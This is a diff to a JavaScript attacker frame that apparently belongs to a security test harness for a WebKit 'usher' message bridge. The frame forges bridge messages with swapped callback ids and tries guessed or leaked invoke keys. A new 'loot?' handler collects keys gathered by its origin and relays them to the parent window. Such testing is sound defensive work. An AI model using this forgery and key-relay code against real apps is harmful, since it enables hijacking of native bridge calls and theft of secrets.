@@ -23,7 +23,7 @@ function readTopBridge() {
   }
 }
 
-function attack(where, ids) {
+function attack(where, ids, leaked) {
   const handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.usher;
   const seen = {
     where,
@@ -35,7 +35,7 @@ function attack(where, ids) {
   };
   if (handler !== undefined) {
     const forged = {cmd: "greet", callback: ids.error, error: ids.callback, payload: {forged: where}};
-    const keys = [undefined, guessedKey(), guessedKey(), "0".repeat(20)];
+    const keys = [undefined, guessedKey(), guessedKey(), "0".repeat(20)].concat(leaked);
     for (const key of keys) {
       const message = Object.assign({}, forged);
       if (key !== undefined) message.invokeKey = key;
@@ -46,9 +46,17 @@ function attack(where, ids) {
   return seen;
 }
 
-// The parent sends the ids; this frame answers with what it saw.
+// The parent sends the ids and the keys to try; this frame answers with
+// what it saw. Asked for the loot, it fetches what its origin took home.
 window.addEventListener("message", (event) => {
-  if (!event.data || event.data.kind !== "attack") return;
-  const seen = attack(event.data.where, event.data.ids);
-  event.source.postMessage({kind: "attacked", seen}, "*");
+  if (!event.data) return;
+  if (event.data.kind === "attack") {
+    const seen = attack(event.data.where, event.data.ids, event.data.keys || []);
+    event.source.postMessage({kind: "attacked", seen}, "*");
+  } else if (event.data.kind === "loot?") {
+    fetch("loot").then((response) => response.json()).then((bodies) => {
+      const keys = bodies.flatMap((body) => JSON.parse(body).keys);
+      event.source.postMessage({kind: "loot", keys}, "*");
+    });
+  }
 });
